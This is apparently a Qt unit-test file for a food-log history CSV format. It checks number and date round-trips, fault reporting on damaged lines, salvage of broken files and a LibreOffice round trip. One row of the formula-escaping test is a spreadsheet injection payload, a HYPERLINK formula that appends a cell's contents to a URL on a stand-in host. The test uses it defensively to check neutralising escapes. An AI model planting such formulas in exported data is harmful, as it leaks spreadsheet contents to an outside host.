    QTest::newRow("beyond the year 9999") << 1.0 << 3e6 << 0u << QByteArray(",1,1,3e+06,0");
    QTest::newRow("a day count that is not a number")
        << 1.0 << bits(0x7FF8000000000000) << 0u << QByteArray(",1,1,nan,0");
}

void TestHistory::numbersKeepTheirBits()
{
    QFETCH(double, number);
    QFETCH(double, dayCount);
    QFETCH(uint, status);
    QFETCH(QByteArray, fields);
    const CFoodInfo entry("Beef", "Meat", withStatus(dayCount, status), number, number);
    const QByteArray line = QByteArray::fromStdString(History::lineOf(entry));
    // Cuts the type and name out of the line: the part up to the first comma, then everything from
    // the comma behind "Beef", which stands five characters after the start of ",Beef,". The
    // result begins with the date, followed by ",0.1,0.1," in the first row.
    QCOMPARE(line.left(line.indexOf(',')) + line.mid(line.indexOf(",Beef,") + 5), fields);
    History history;
    history.append(entry);
    const History back = History::parse(history.bytes());
    QCOMPARE(back.size(), std::size_t(1));
    const CFoodInfo read = back[0].toFoodInfo();
    // Compared by bits because == would fail for NaN, which equals nothing, and would pass for 0
    // in place of -0.
    QVERIFY(sameBits(read.GetServings(), number));
    QVERIFY(sameBits(read.GetProteinGrams(), number));
    QVERIFY(sameDate(read.GetDate(), entry.GetDate()));
}

void TestHistory::readsWhatSpreadsheetsWrite_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<int>("records");
    const QByteArray line = "2026-12-22T14:30:00,Meat,Beef,1,10," + shortest(kNow.m_dt) + ",0";
    QTest::newRow("empty file") << QByteArray() << 0;
    QTest::newRow("the heading alone") << withHeading("") << 0;
    QTest::newRow("line feeds only") << QByteArray(History::kHeading.data()) + "\n" + line + "\n" + line + "\n" << 2;
    QTest::newRow("no line end at the end") << withHeading(line + "\r\n" + line) << 2;
    QTest::newRow("a byte order mark") << "\xEF\xBB\xBF" + withHeading(line + "\r\n") << 1;
    // Blank lines make no record and are no fault, whether they end in CRLF or in a line feed, and
    // wherever they stand after the heading.
    QTest::newRow("blank lines between") << withHeading("\r\n" + line + "\r\n\r\n\n" + line + "\r\n\r\n") << 2;
    // 1.0, 1e1 and 00 differ from the way History writes these values, but they read to the same
    // 1, 10 and 0.
    QTest::newRow("numbers written otherwise")
        << withHeading("2026-12-22T14:30:00,Meat,Beef,1.0,1e1," + shortest(kNow.m_dt) + ",00\r\n") << 1;
    QTest::newRow("every field quoted") << withHeading("\"2026-12-22T14:30:00\",\"Meat\",\"Beef\",\"1\",\"10\",\""
                                                       + shortest(kNow.m_dt) + "\",\"0\"\r\n")
                                        << 1;
}

void TestHistory::readsWhatSpreadsheetsWrite()
{
    QFETCH(QByteArray, bytes);
    QFETCH(int, records);
    const History history = History::parse(text(bytes));
    QCOMPARE(history.size(), std::size_t(records));
    const CFoodInfo beef("Beef", "Meat", kNow, 1.0, 10.0);
    History expected;
    expected.append(beef);
    // Every row that has records must give the same one, bit for bit, so the ways of writing it
    // may differ but not what is read.
    for (std::size_t i = 0; i < history.size(); ++i)
        QVERIFY(sameRecord(history[i], expected[0]));
}

// Every number text a history may hold reads to the bits from_chars gives
// it, or is refused as from_chars refuses it: hand-picked edges of the short
// decimals read without it, then generated ones.
void TestHistory::numbersReadAsFromChars()
{
    // 9007199254740992 is 2 to the 53rd, where doubles stop holding every whole number: the next
    // one up, ending in 3, has to be rounded. Others differ in form only: a missing digit before
    // or after the point, a second point, a plus sign, a leading space or an exponent.
    std::vector<std::string> texts = {"0",
                                      "-0",
                                      "0.0",
                                      "-0.000",
                                      "1",
                                      "007",
                                      "12.50",
                                      "0.1",
                                      "0.30000000000000004",
                                      "1.",
                                      ".5",
                                      "-.5",
                                      "-",
                                      "1.2.3",
                                      "1e5",
                                      "1E-2",
                                      "+1",
                                      "9007199254740992",
                                      "9007199254740993",
                                      "9007199254740992.5",
                                      "123456789012345678901234",
                                      "0.0000000000000000000001",
                                      "0.00000000000000000000001",
                                      "45123.567083333336",
                                      "4512356708333333",
                                      "1;5",
                                      "0x10",
                                      " 1"};
    std::mt19937_64 random(21);
    // Every third text is negative and three in four have a fraction. The whole part has up to 8
    // digits and the fraction between 1 and 20, so the digits together go well past what a double
    // can hold exactly.
    for (int i = 0; i < 20000; ++i) {
        std::string generated = i % 3 == 0 ? "-" : "";
        generated += std::to_string(random() % 100000000);
        if (i % 4 != 0) {
            generated += '.';
            const std::string fraction = std::to_string(random());
            generated += fraction.substr(0, 1 + random() % fraction.size());
        }
        texts.push_back(generated);
    }
    const QByteArray day = shortest(kNow.m_dt);
    for (const std::string& written : texts) {
        double expected = 0.0;
        const std::size_t first = written[0] == '-' ? 1 : 0;
        const auto read = std::from_chars(written.data(), written.data() + written.size(), expected);
        // from_chars accepts more than this test allows, such as "inf" and "nan", hence the demand
        // for a digit or a point after an optional minus. It may also stop early: "1;5" reads as 1
        // and "0x10" as 0, so the whole text must have been used. The size check keeps out a lone
        // "-".
        const bool readable = first < written.size()
            && (std::isdigit(static_cast<unsigned char>(written[first])) || written[first] == '.')
            && read.ec == std::errc() && read.ptr == written.data() + written.size() && std::isfinite(expected);
        try {
            const History history = History::parse(text(withHeading(
                "2026-12-22T14:30:00,Meat,Beef," + QByteArray::fromStdString(written) + ",1," + day + ",0\r\n")));
            // Reaching this line means that parse did not throw, so the text must be one that
            // from_chars reads in full. A refusal lands in the handler below, where the opposite
            // has to hold.
            QVERIFY2(readable, written.c_str());
            QVERIFY2(sameBits(history[0].servings, expected), written.c_str());
        } catch (const HistoryError& error) {
            QVERIFY2(!readable, written.c_str());
            QCOMPARE(error.fault(), HistoryError::notANumber);
        }
    }
}

// A day count's line is read with the date text written for it and refused
// with any other: the dates of counts a fraction of a second, a second and a
// day away, around midnight, before the count's start and far from now.
void TestHistory::datesReadAsWritten()
{
    // Takes the date from a line that History writes for the count, up to the first comma. The
    // test thus holds the reader to the writer, with no date calculation of its own.
    const auto dateText = [](double dayCount) {
        const std::string line = History::lineOf(CFoodInfo("Beef", "Meat", COleDateTime(dayCount), 1.0, 1.0));
        return QByteArray::fromStdString(line.substr(0, line.find(',')));
    };
    // The edges: 0.4 of a second before midnight rounds up into the next day, 0.6 rounds down to
    // 23:59:59. -657434 is 1 January of the year 100 and 2958465 is 31 December 9999, the two ends
    // of the range a COleDateTime covers.
    std::vector<double> counts = {kNow.m_dt,
                                  -1.25,
                                  -0.5,
                                  0.0,
                                  1.0 - 0.4 * kSecond,
                                  1.0 - 0.6 * kSecond,
                                  -657434.0,
                                  2958465.0 + 1.0 - 0.6 * kSecond,
                                  2958465.5};
    std::mt19937_64 random(24);
    std::uniform_real_distribution<double> anyDay(-657434.0, 2958466.0);
    std::uniform_int_distribution<int> anySecond(0, 86399);
    for (int i = 0; i < 3000; ++i) {
        const double day = std::trunc(anyDay(random));
        // Whole seconds are shifted by quarters and halves, so that many counts fall between two
        // seconds and some lie exactly halfway, where the reader and the writer must round alike.
        const double fraction = (anySecond(random) + (i % 3) * 0.25 + (i % 5 == 0 ? 0.5 : 0.0)) * kSecond;
        // Before day 0 the time of day is counted away from zero, so the fraction is subtracted
        // there. Adding it would change the day as well as the time.
        counts.push_back(day < 0 ? day - fraction : day + fraction);
    }
    const QByteArray rest = ",Meat,Beef,1,1,";
    for (const double count : counts) {
        const QByteArray written = dateText(count);
        // After the line as written, whose day is known when the next is read.
        const QByteArray before = written + rest + shortest(count) + ",0\r\n";
        // The line keeps its own count and borrows the date text of a neighbouring one. 0.3 of a
        // second may or may not reach another second, so whether the line is good is decided by
        // comparing the two texts below, not by the size of the step.
        for (const double other : {count, count + 0.3 * kSecond, count + kSecond, count - kSecond, count + 1.0}) {
            const QByteArray date = dateText(other);
            const QByteArray line = date + rest + shortest(count) + ",0\r\n";
            bool read = true;
            try {
                History::parse(text(withHeading(before + line)));
            } catch (const HistoryError& error) {
                QCOMPARE(error.fault(), HistoryError::wrongDate);
                read = false;
            }
            QVERIFY2(read == (date == written), line.constData());
        }
    }
}

void TestHistory::damagedLine_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<int>("line");
    QTest::addColumn<HistoryError::Fault>("fault");
    // Fields are counted from 1, the date, to 7, the status. 0 means that the fault belongs to the
    // line as a whole.
    QTest::addColumn<int>("field");
    const QByteArray day = shortest(kNow.m_dt);
    const QByteArray good = "2026-12-22T14:30:00,Meat,Beef,1,10," + day + ",0\r\n";
    const auto bad = [&](const QByteArray& damaged) { return withHeading(good + damaged + "\r\n" + good); };
    QTest::newRow("not a history file") << QByteArray("Name,Grams\r\nBeef,10\r\n") << 1 << HistoryError::notTheHeading
                                        << 0;
    QTest::newRow("a heading in another order")
        << QByteArray("Food Type,Date,Food Name,Servings,Protein Grams,Day Count,Date Status\r\n") << 1
        << HistoryError::notTheHeading << 0;
    QTest::newRow("six fields") << bad("2026-12-22T14:30:00,Meat,Beef,1,10," + day) << 3
                                << HistoryError::wrongFieldCount << 0;
    QTest::newRow("eight fields") << bad(good.chopped(2) + ",x") << 3 << HistoryError::tooManyFields << 0;
    // The fault is the same as for one field too many, so the reader has to cope with any number
    // of commas in a line.
    QTest::newRow("a million commas") << bad(QByteArray(1000000, ',')) << 3 << HistoryError::tooManyFields << 0;
    QTest::newRow("servings not a number")
        << bad("2026-12-22T14:30:00,Meat,Beef,one,10," + day + ",0") << 3 << HistoryError::notANumber << 4;
    QTest::newRow("servings with a space")
        << bad("2026-12-22T14:30:00,Meat,Beef, 1,10," + day + ",0") << 3 << HistoryError::notANumber << 4;
    // Only the spelling "inf" is written for an infinite number. Other spellings are refused, even
    // those a general number reader would take.
    QTest::newRow("grams spelt infinity")
        << bad("2026-12-22T14:30:00,Meat,Beef,1,infinity," + day + ",0") << 3 << HistoryError::notANumber << 5;
    QTest::newRow("no day count") << bad("2026-12-22T14:30:00,Meat,Beef,1,10,,0") << 3 << HistoryError::notANumber << 6;
    QTest::newRow("status below zero") << bad("2026-12-22T14:30:00,Meat,Beef,1,10," + day + ",-1") << 3
                                       << HistoryError::notAStatus << 7;
    // 2 to the 32nd, one more than the largest status that can be held; it must be refused and not
    // wrap around to 0.
    QTest::newRow("status beyond 32 bits")
        << bad("2026-12-22T14:30:00,Meat,Beef,1,10," + day + ",4294967296") << 3 << HistoryError::notAStatus << 7;
    QTest::newRow("a date edited by hand")
        << bad("2026-12-23T14:30:00,Meat,Beef,1,10," + day + ",0") << 3 << HistoryError::wrongDate << 1;
    // The count is 0.4 of a second past 14:30:00 and is shown rounded to that second, so the
    // following second is already a wrong date.
    QTest::newRow("a date between seconds a second off")
        << bad("2026-12-22T14:30:01,Meat,Beef,1,10," + shortest(kNow.m_dt + 0.4 * kSecond) + ",0") << 3
        << HistoryError::wrongDate << 1;
    QTest::newRow("a date where none shows")
        << bad("2026-12-22T14:30:00,Meat,Beef,1,10," + day + ",1") << 3 << HistoryError::wrongDate << 1;
    // The quote runs on through the following line to the end of the file, but the fault is told
    // at the line and field where it opened, where a reader would look for it.
    QTest::newRow("a quote that never ends")
        << bad("2026-12-22T14:30:00,Meat,\"Beef,1,10," + day + ",0") << 3 << HistoryError::unendedQuote << 3;
    QTest::newRow("text after the closing quote")
        << bad("2026-12-22T14:30:00,Meat,\"Beef\"x,1,10," + day + ",0") << 3 << HistoryError::textAfterQuote << 3;
    QTest::newRow("a quote in a plain field")
        << bad("2026-12-22T14:30:00,Meat,Be\"ef,1,10," + day + ",0") << 3 << HistoryError::quoteInPlainField << 3;
    QTest::newRow("a carriage return outside quotes")
        << bad("2026-12-22T14:30:00,Meat,Be\ref,1,10," + day + ",0") << 3 << HistoryError::carriageReturn << 3;
    QTest::newRow("counted past a quoted line break")
        << withHeading("2026-12-22T14:30:00,Meat,\"two\r\nlines\",1,10," + day + ",0\r\n\r\nx\r\n") << 5
        << HistoryError::wrongFieldCount << 0;
}

void TestHistory::damagedLine()
{
    QFETCH(QByteArray, bytes);
    QFETCH(int, line);
    QFETCH(HistoryError::Fault, fault);
    QFETCH(int, field);
    try {
        History::parse(text(bytes));
        QFAIL("a damaged history was read");
    } catch (const HistoryError& error) {
        QCOMPARE(int(error.line()), line);
        QCOMPARE(error.fault(), fault);
        QCOMPARE(int(error.field()), field);
        // The text shown of a field is short and printable.
        QVERIFY(error.text().size() <= 43);
        // The bounds hold whether char is signed or not: a byte of 0x80 or more is either negative
        // and below 0x20, or above 0x7F.
        for (const char c : error.text())
            QVERIFY(c >= 0x20 && c < 0x7F);
    }
}

// A line is split many bytes at a time: a comma, quote, carriage return or
// line feed put into a line has to be read alike wherever it falls among
// those bytes, in the middle of the file and at its end, with or without a
// line end.
void TestHistory::damageFoundWhereverLinesFall()
{
    const QByteArray day = shortest(kNow.m_dt);
    // Folds both outcomes into one text, the number of records or every detail of the fault, so
    // two readings can be compared at once. The fault appears as its enum number, so reordering
    // the enum changes the texts expected at the end of this test.
    const auto outcome = [](const QByteArray& bytes) {
        try {
            return QString::number(History::parse(text(bytes)).size());
        } catch (const HistoryError& error) {
            return QStringLiteral("line %1 fault %2 field %3 count %4")
                .arg(error.line())
                .arg(error.fault())
                .arg(error.field())
                .arg(error.fieldCount());
        }
    };
    const QByteArray good = "2026-12-22T14:30:00,Meat,Beef,1,10," + day + ",0";
    const QByteArray nameBegins = "2026-12-22T14:30:00,Meat,";
    for (const char byte : {',', '"', '\r', '\n'}) {
        for (const QByteArray& after : {QByteArray("\r\n") + good + "\r\n", QByteArray("\r\n"), QByteArray()}) {
            // The byte so many bytes before the line's end (in its food
            // name or after it), in a line made longer by its food name.
            for (qsizetype fromEnd = 0; fromEnd < good.size() - nameBegins.size(); ++fromEnd) {
                QString first;
                // Each added letter moves the inserted byte one place further along the line, so
                // 32 lengths in a row bring it to every position within a block of up to 32 bytes.
                for (int longer = 0; longer < 32; ++longer) {
                    QByteArray damaged = nameBegins + "Be" + QByteArray(longer, 'e') + "ef,1,10," + day + ",0";
                    // The place is counted from the end, so the same byte lands between the same
                    // characters of the tail however long the name has become. The loop's bound
                    // keeps it behind the first letter of the name.
                    damaged.insert(damaged.size() - fromEnd, byte);
                    const QString read = outcome(withHeading(good + "\r\n" + damaged + after));
                    if (longer == 0)
                        first = read;
                    // The shortest line sets the outcome and the 31 longer ones must match it.
                    // Neither the fault, the line nor the field may depend on how long the name
                    // is.
                    QVERIFY2(read == first,
                             qPrintable(QStringLiteral("byte %1 %2 before the end of %3: %4, not %5")
                                            .arg(int(byte))
                                            .arg(fromEnd)
                                            .arg(QString::fromLatin1(damaged), read, first)));
                }
            }
        }
    }
    // And the faults are those of the line.
    QCOMPARE(outcome(withHeading(good + ",\r\n")), QStringLiteral("line 2 fault 1 field 0 count 0"));
    // The stray quote follows the last field's "0", so it counts as a quote within a plain field
    // and the fault names field 7.
    QCOMPARE(outcome(withHeading(good + "\"\r\n")), QStringLiteral("line 2 fault 3 field 7 count 0"));
    // A carriage return with no line feed after it is a fault even as the very last byte; it is
    // not accepted as a line end.
    QCOMPARE(outcome(withHeading(good + "\r")), QStringLiteral("line 2 fault 4 field 7 count 0"));
    // A line feed alone ends the line, so the good line is split off cleanly and two records are
    // read.
    QCOMPARE(outcome(withHeading(good + "\n" + good)), QStringLiteral("2"));
}

void TestHistory::formulasWrittenAsText_data()
{
    QTest::addColumn<QByteArray>("name");
    QTest::addColumn<QByteArray>("field");
    QTest::newRow("a formula") << QByteArray("=HYPERLINK(\"http://x.test/?\"&A2;\"x\")")
                               << QByteArray("\"'=HYPERLINK(\"\"http://x.test/?\"\"&A2;\"\"x\"\")\"");
    QTest::newRow("plus") << QByteArray("+1") << QByteArray("\"'+1\"");
    QTest::newRow("minus") << QByteArray("-10% fat") << QByteArray("\"'-10% fat\"");
    QTest::newRow("at") << QByteArray("@SUM(A1)") << QByteArray("\"'@SUM(A1)\"");
    QTest::newRow("a tab") << QByteArray("\tBeef") << QByteArray("\"'\tBeef\"");
    QTest::newRow("a carriage return") << QByteArray("\rBeef") << QByteArray("\"'\rBeef\"");
    // Reading takes one apostrophe off before a formula byte, so a text that already begins this
    // way gets a second one. Otherwise "'=1" would come back as "=1".
    QTest::newRow("an apostrophe before a formula") << QByteArray("'=1") << QByteArray("\"''=1\"");
    QTest::newRow("two apostrophes") << QByteArray("''") << QByteArray("\"'''\"");
    // No apostrophe is added here or in the next row, since nothing follows that could be confused
    // with an added one. Both texts are written plain and must be read back whole.
    QTest::newRow("an apostrophe alone") << QByteArray("'") << QByteArray("'");
    QTest::newRow("an apostrophe before a letter") << QByteArray("'Nduja") << QByteArray("'Nduja");
    QTest::newRow("a formula byte further on") << QByteArray("Beef=good") << QByteArray("Beef=good");
}

// A text a spreadsheet would run is written as text it shows, and reads back
// to its own bytes: as written, and as a spreadsheet writes it back without
// the quotes.
void TestHistory::formulasWrittenAsText()
{
    QFETCH(QByteArray, name);
    QFETCH(QByteArray, field);
    const CFoodInfo entry(text(name), text(name), COleDateTime(kNow), 1.0, 10.0);
    const QByteArray line = QByteArray::fromStdString(History::lineOf(entry));
    QCOMPARE(line, "2026-12-22T14:30:00," + field + "," + field + ",1,10," + shortest(kNow.m_dt) + ",0");
    History history;
    history.append(entry);
    QCOMPARE(QByteArray::fromStdString(std::string(history[0].foodName)), name);
    QByteArray unquoted = line;
    // The quotes can go only if the field still reads the same without them: it may hold no inner
    // quote, which would be doubled, and no carriage return, which is a fault outside quotes. In
    // the other rows the line is tried as it is. The replacement changes the type and the name
    // together, as both hold the same text.
    if (field.startsWith('"') && !field.mid(1, field.size() - 2).contains('"') && !name.contains('\r'))
        unquoted.replace(field, field.mid(1, field.size() - 2));
    for (const QByteArray& bytes : {QByteArray::fromStdString(history.bytes()), withHeading(unquoted)}) {
        const History back = History::parse(text(bytes));
        QCOMPARE(back.size(), std::size_t(1));
        QCOMPARE(QByteArray::fromStdString(std::string(back[0].foodName)), name);
        QCOMPARE(QByteArray::fromStdString(std::string(back[0].foodType)), name);
        QVERIFY(sameRecord(back[0], history[0]));
    }
}

void TestHistory::damagedReadsWhatItCan_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("read");
    QTest::addColumn<int>("passedOver");
    QTest::addColumn<int>("firstLine");
    const QByteArray beef = QByteArray::fromStdString(History::lineOf(entryOf("Beef@-1"))) + "\r\n";
    const QByteArray fish = QByteArray::fromStdString(History::lineOf(entryOf("Fish@-3"))) + "\r\n";
    QTest::newRow("whole") << withHeading(fish + beef) << QStringList{"Fish@-3", "Beef@-1"} << 0 << 0;
    QTest::newRow("a wrong heading alone") << QByteArray("Date;Food\n") << QStringList{} << 1 << 1;
    QTest::newRow("no heading") << fish + beef << QStringList{"Fish@-3", "Beef@-1"} << 0 << 1;
    QTest::newRow("a line cut short") << withHeading(fish + beef.left(20) + "\r\n" + beef)
                                      << QStringList{"Fish@-3", "Beef@-1"} << 1 << 3;
    // The open quote must cost only its own line. If it were followed to the end of the file, as
    // in the strict reading, the good Beef line behind it would be lost too.
    QTest::newRow("a quote that never ends")
        << withHeading(fish + "x,\"y,1\r\n" + beef) << QStringList{"Fish@-3", "Beef@-1"} << 1 << 3;
    QByteArray edited = fish;
    edited.replace(",10,", ",ten,");
    QTest::newRow("a number edited") << withHeading(edited + beef) << QStringList{"Beef@-1"} << 1 << 2;
}

// A damaged history read for a save: every line that can be read is, and the
// first fault is told.
void TestHistory::damagedReadsWhatItCan()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, read);
    QFETCH(int, passedOver);
    QFETCH(int, firstLine);
    // Filled in by parseReadable beside the history it returns: how many lines were passed over,
    // and the first fault if there was one.
    HistorySalvage salvage;
    const History history = History::parseReadable(text(bytes), salvage);
    QCOMPARE(lines(history), lines(read));
    QCOMPARE(int(salvage.linesPassedOver), passedOver);
    // An empty damage is shown as 0, which no real line has, since lines are counted from 1.
    QCOMPARE(salvage.damage ? int(salvage.damage->line()) : 0, firstLine);
}

// A file that cannot be opened gives an empty array, so the comparisons made with it fail in the
// test instead of stopping the run. The data path macro has to be a string literal, since it is
// joined to the slash when compiled.
QByteArray fixture(const char* name)
{
    QFile file(QStringLiteral(VOSKEL_TEST_DATA "/") + QLatin1String(name));
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// A real spreadsheet's round trip: the same entries, texts to the byte, and
// saved over by the log that holds them (or a log opened beside it), the
// history stays as the spreadsheet left it.
void TestHistory::libreOfficeRoundTrip()
{
    CObList<CFoodInfo> log;
    History written;
    for (const CFoodInfo& entry : writtenEntries()) {
        log.AddTail(std::make_unique<CFoodInfo>(entry));
        written.append(entry);
    }
    // Pins the written format to the byte. Any change to the way lines are written shows up here
    // and needs a new pair of files, as the second was saved from the first.
    QCOMPARE(QByteArray::fromStdString(written.bytes()), fixture("written.history.csv"));
    const QByteArray saved = fixture("libreoffice-saved.history.csv");
    // Makes sure the saved file really has a day count cut to 15 digits; a file with full digits
    // would pass the rest without testing the tolerance.
    QVERIFY(saved.contains("46296.3543634259,"));
    const History back = History::parse(text(saved));
    QCOMPARE(back.size(), written.size());
    for (std::size_t i = 0; i < back.size(); ++i) {
        QVERIFY(sameEntry(back[i], written[i]));
        // Names and types are compared exactly as well, so that a changed byte in a text is told
        // apart from a difference in the numbers.
        QCOMPARE(back[i].foodName, written[i].foodName);
        QCOMPARE(back[i].foodType, written[i].foodType);
    }
    // The three claims are those of the log that made the save, of the same log opened again, and
    // of one that has claimed nothing. In each case the merge must find every entry already there.
    for (const History& claim : {written, claimOnHistory(back, log), History()}) {
        const HistoryMerge merge = mergeHistory(back, claim, log, kCutoff);
        QVERIFY(!merge.changed);
        QCOMPARE(exportedHistory(back, claim, log).size(), written.size());
    }
}

// Runs the tests under a QCoreApplication, so no display is needed. The moc output included below
// is required because a class with Q_OBJECT is defined in a source file and not in a header.
QTEST_GUILESS_MAIN(TestHistory)

#include "tst_history.moc"
